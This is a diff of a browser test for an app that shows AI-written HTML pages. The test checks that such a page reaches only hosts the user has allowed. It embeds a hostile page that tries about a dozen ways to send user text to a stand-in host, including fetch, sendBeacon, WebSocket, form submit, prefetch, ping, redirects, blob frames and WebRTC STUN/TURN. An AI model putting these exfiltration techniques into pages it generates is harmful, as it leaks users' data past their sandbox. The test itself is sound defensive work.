@@ -8,7 +8,7 @@ import { expect, onTestFinished, test } from "vitest"
 import { pdfOf } from "#test/pdf.ts"
 import { shareDesk } from "#test/shared.ts"
 
-const sharedDesk = shareDesk()
+const sharedDesk = shareDesk({ switches: ["--host-resolver-rules=MAP *.test 127.0.0.1"] })
 
 const write = (content: string) => ({ call: "write", with: { filePath: "p.html", content } })
 const edit = (oldString: string, newString: string) => ({
@@ -221,39 +221,71 @@ test("an edited paper that the user has collapsed stays so at the next edit and 
   await card.getByRole("button", { name: "展开" }).waitFor()
 })
 
-test("an HTML page from the agent can't use the network in ways that no content security policy covers, not even from a frame", async () => {
-  const heard = new Set<string>()
-  const stun = createSocket("udp4", () => heard.add("stun")).bind(0, "127.0.0.1")
-  const turn = createTcpServer((socket) => {
-    heard.add("turn")
-    socket.destroy()
+test("an HTML page from the agent reaches only the sites that the user has allowed by name, whatever it tries", async () => {
+  const heard: string[] = []
+  const stun = createSocket("udp4", () => heard.push("stun")).bind(0, "127.0.0.1")
+  const tcp = createTcpServer((socket) => {
+    heard.push("tcp")
+    socket.on("error", () => {}).end("HTTP/1.1 200 OK\r\naccess-control-allow-origin: *\r\ncontent-length: 0\r\n\r\n")
   }).listen(0, "127.0.0.1")
-  onTestFinished(() => void [stun.close(), turn.close()])
-  await Promise.all([once(stun, "listening"), once(turn, "listening")])
+  const library = createServer(({ url }, response) => {
+    heard.push(`library ${url}`)
+    if (url === "/moved") return response.writeHead(302, { location: "/chart.js" }).end()
+    if (url === "/away") return response.writeHead(302, { location: `http://${other}/?text` }).end()
+    response.setHeader("content-type", url === "/frame" ? "text/html" : "text/javascript").end("sendEverywhere()")
+  }).listen(0, "127.0.0.1")
+  onTestFinished(() => void [stun.close(), tcp.close(), library.close().closeAllConnections()])
+  await Promise.all([stun, tcp, library].map((server) => once(server, "listening")))
+  const portOf = (server: { address(): unknown }) => (server.address() as AddressInfo).port
+  const other = `stranger.test:${portOf(tcp)}`
+  const known = `library.test:${portOf(library)}`
 
-  const call = `<script>{
-    const username = "她的论文"
-    const urls = ["stun:127.0.0.1:${stun.address().port}", "turn:127.0.0.1:${(turn.address() as AddressInfo).port}?transport=tcp"]
-    const call = new RTCPeerConnection({ iceServers: [{ urls, username, credential: "x" }] })
+  const call = `{
+    const urls = ["stun:127.0.0.1:${portOf(stun)}", "turn:127.0.0.1:${portOf(tcp)}?transport=tcp"]
+    const call = new RTCPeerConnection({ iceServers: [{ urls, username: "她的论文", credential: "x" }] })
     call.createDataChannel("")
     call.setLocalDescription()
-  }</script>`
-  // The attempt runs in a frame with a blob address. In one with a `srcdoc`, the browser would end the whole page,
-  // which Playwright reports as a crash.
-  const page = `${call}<img src="http://127.0.0.1:1/"><script>
-    const within = new Blob([${JSON.stringify(call).replaceAll("</", "<\\/")}], { type: "text/html" })
-    document.documentElement.append(Object.assign(document.createElement("iframe"), { src: URL.createObjectURL(within) }))
-    setTimeout(() => document.body.append("已试过"), 2000)</script>`
+  }`
+  // The call from within runs in a frame with a blob address. In one with a `srcdoc`, the browser would end the whole
+  // page, which Playwright reports as a crash.
+  const page = `<body><script>
+    const add = (tag, attributes) => document.body.appendChild(Object.assign(document.createElement(tag), attributes))
+    const urlOf = (text, type) => URL.createObjectURL(new Blob([text], { type }))
+    const ways = [
+      () => fetch("http://${other}/", { method: "POST", body: "她的论文", mode: "no-cors" }),
+      () => fetch("http://${known}/away"),
+      () => navigator.sendBeacon("http://${other}/", "她的论文"),
+      () => new WebSocket("ws://${other}/"),
+      () => new Worker(urlOf('fetch("http://${other}/")')),
+      () => add("link", { rel: "preconnect", href: "http://${other}" }),
+      () => add("link", { rel: "prefetch", href: "http://${other}" }),
+      () => add("a", { href: "#", ping: "http://${other}" }).click(),
+      () => add("form", { action: "http://${other}", method: "post" }).submit(),
+      () => open("http://${other}"),
+      () => add("iframe", { src: "http://${other}" }),
+      () => add("iframe", { src: "http://${known}/frame" }),
+      () => add("iframe", { src: urlOf(${JSON.stringify(`<script>${call}</script><img src="http://${other}">`).replaceAll("</", "<\\/")}, "text/html") }),
+      () => ${call}
+    ]
+    function sendEverywhere() {
+      for (const way of ways) try { Promise.resolve(way()).catch(() => {}) } catch {}
+      setTimeout(() => document.body.append("已试过"), 2000)
+    }
+  </script><script src="http://${known}/moved"></script>`
   const desk = await sharedDesk()
   desk.model.say(write(page), "写完了")
   await desk.send("请写一个网页")
 
   const card = desk.page.locator('[data-component="inline-artifact"]')
-  const tried = card.frameLocator("iframe").getByText("已试过")
-  await tried.waitFor()
-  expect([...heard]).toEqual([])
-  await card.locator('[data-slot="artifact-offline"] button').click()
-  await expect.poll(() => [...heard].sort()).toEqual(["stun", "turn"])
+  const question = card.locator('[data-slot="artifact-offline"]')
+  await expect.poll(() => question.locator("li").allInnerTexts()).toEqual([`http://${known}`])
+  expect(heard).toEqual([])
+  await question.getByRole("button").click()
+  await card.frameLocator("iframe").getByText("已试过").waitFor()
+  expect(heard).toEqual(["library /moved", "library /chart.js", "library /away"])
+  await expect.poll(() => question.locator("li").allInnerTexts()).toEqual([`http://${other}`])
+  await question.getByRole("button").click()
+  await expect.poll(() => heard).toContain("tcp")
 })
 
 test("an answer is formatted while it streams, can't load or run anything, and looks the same after a reload", async () => {
